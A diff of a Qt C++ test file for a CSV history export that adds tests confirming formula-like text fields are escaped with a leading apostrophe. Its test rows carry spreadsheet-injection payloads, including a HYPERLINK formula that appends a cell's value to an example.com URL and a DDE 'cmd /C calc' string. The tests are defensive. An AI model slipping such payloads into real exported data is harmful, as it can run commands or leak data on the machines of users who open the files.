@@ -1,39 +1,16 @@
 #pragma once
 
 #include "history/HistoryCsv.h"
+#include "tests/history/CsvReadBack.h"
 #include "tests/history/HistoryFixture.h"
 #include "tests/support/LocaleScope.h"
 
-#include <QJsonArray>
-#include <QJsonDocument>
-#include <QProcess>
 #include <QTest>
 
 // The archive's CSV file read back by Python's csv module, as a user's script or spreadsheet would read it.
 class TestHistoryCsv : public QObject
 {
     Q_OBJECT
-
-    // The file's records as the csv module parses them with `separator`; empty when it cannot.
-    static QList<QStringList> readBack(const QString& file, QChar separator)
-    {
-        QProcess p;
-        p.start("python3", {"-c",
-                            "import csv, json, sys\n"
-                            "with open(sys.argv[1], encoding='utf-8-sig', newline='') as f:\n"
-                            "    print(json.dumps(list(csv.reader(f, delimiter=sys.argv[2]))))\n",
-                            file, QString(separator)});
-        if (!p.waitForFinished(20000) || p.exitCode() != 0)
-            return {};
-        QList<QStringList> records;
-        for (const QJsonValue& record : QJsonDocument::fromJson(p.readAllStandardOutput()).array()) {
-            QStringList fields;
-            for (const QJsonValue& field : record.toArray())
-                fields << field.toString();
-            records << fields;
-        }
-        return records;
-    }
 
 private slots:
     void roundTrip_data()
@@ -73,17 +50,17 @@ private slots:
         second.peakValue = 1234567.5;
         second.verdict = Tightening::Verdict::Above;
 
-        HistoryCsv csv;
-        csv.append(t);
-        csv.append(second);
         QTemporaryDir dir;
         const QString file = dir.filePath("archive.csv");
-        csv.write(file);
+        HistoryCsv csv(file);
+        csv.append(t);
+        csv.append(second);
+        csv.commit();
         QFile raw(file);
         QVERIFY(raw.open(QIODevice::ReadOnly));
         QVERIFY(raw.readAll().startsWith("\xEF\xBB\xBF"));
 
-        const QList<QStringList> records = readBack(file, separator[0]);
+        const QList<QStringList> records = readCsvBack(file, separator[0]);
         QCOMPARE(records.size(), 3);
         QCOMPARE(records[0].size(), 14);
         QCOMPARE(records[0].first(), QStringLiteral("Момент"));
@@ -108,5 +85,79 @@ private slots:
         // No group separator: the field is one number in the user's format.
         QCOMPARE(records[2][7], inLocale("1234567.5", locale));
         QCOMPARE(records[2][12], QStringLiteral("выше допуска"));
+    }
+
+    // A stored text a spreadsheet program would run as a formula is written as text, with the usual
+    // leading apostrophe; a number stays a number, a negative one too.
+    void textFieldsStayText_data()
+    {
+        QTest::addColumn<QString>("field");
+        QTest::addColumn<QString>("stored");
+        QTest::addColumn<QString>("read");
+        const QString link = QStringLiteral("=HYPERLINK(\"http://example.com/?\"&A1;\"ok\")");
+        QTest::newRow("a station, =") << "station" << link << "'" + link;
+        QTest::newRow("a station, +") << "station"
+                                      << "+7 (495) 123"
+                                      << "'+7 (495) 123";
+        QTest::newRow("a sensor, -") << "sensor"
+                                     << "-2+3"
+                                     << "'-2+3";
+        QTest::newRow("a computer, @") << "host"
+                                       << "@SUM(1+1)*cmd|' /C calc'!A0"
+                                       << "'@SUM(1+1)*cmd|' /C calc'!A0";
+        QTest::newRow("a station, tab") << "station"
+                                        << "\t=1+1"
+                                        << "'\t=1+1";
+        QTest::newRow("a station, CR") << "station"
+                                       << "\r=1+1"
+                                       << "'\r=1+1";
+        QTest::newRow("a threshold that is no number") << "threshold"
+                                                       << "=1+1"
+                                                       << "'=1+1";
+        QTest::newRow("a pause that is no number") << "pause"
+                                                   << "@A1"
+                                                   << "'@A1";
+        QTest::newRow("a negative limit") << "lo"
+                                          << "-5,5"
+                                          << "-5,5";
+        QTest::newRow("an ordinary station") << "station"
+                                             << "Линия 1, пост 2"
+                                             << "Линия 1, пост 2";
+    }
+    void textFieldsStayText()
+    {
+        QFETCH(QString, field);
+        QFETCH(QString, stored);
+        QFETCH(QString, read);
+        const LocaleScope scope(QLocale(QLocale::Russian, QLocale::Russia));
+        Tightening t;
+        t.id = QUuid::createUuid();
+        t.moment = QDateTime(QDate(2026, 12, 14), QTime(9, 30));
+        t.stationName = "Пост 1";
+        t.stationHost = "bench-1";
+        t.sensorSerial = "12";
+        t.nominal = 50;
+        t.peakValue = -31.25;
+        t.loBorder = "20";
+        t.hiBorder = "40";
+        t.fxBorder = "5";
+        t.fxPause = "1000";
+        const QHash<QString, QString*> fields{{"station", &t.stationName}, {"sensor", &t.sensorSerial},
+                                              {"host", &t.stationHost},    {"threshold", &t.fxBorder},
+                                              {"pause", &t.fxPause},       {"lo", &t.loBorder}};
+        const QHash<QString, int> columns{{"station", 1}, {"host", 2},       {"sensor", 3},
+                                          {"lo", 8},      {"threshold", 10}, {"pause", 11}};
+        *fields[field] = stored;
+
+        QTemporaryDir dir;
+        const QString file = dir.filePath("archive.csv");
+        HistoryCsv csv(file);
+        csv.append(t);
+        csv.commit();
+        const QList<QStringList> records = readCsvBack(file, u';');
+        QCOMPARE(records.size(), 2);
+        QCOMPARE(records[1][columns[field]], read);
+        // The peak is a number field: negative, it is still written as the number.
+        QCOMPARE(records[1][7], QStringLiteral("-31,25"));
     }
 };
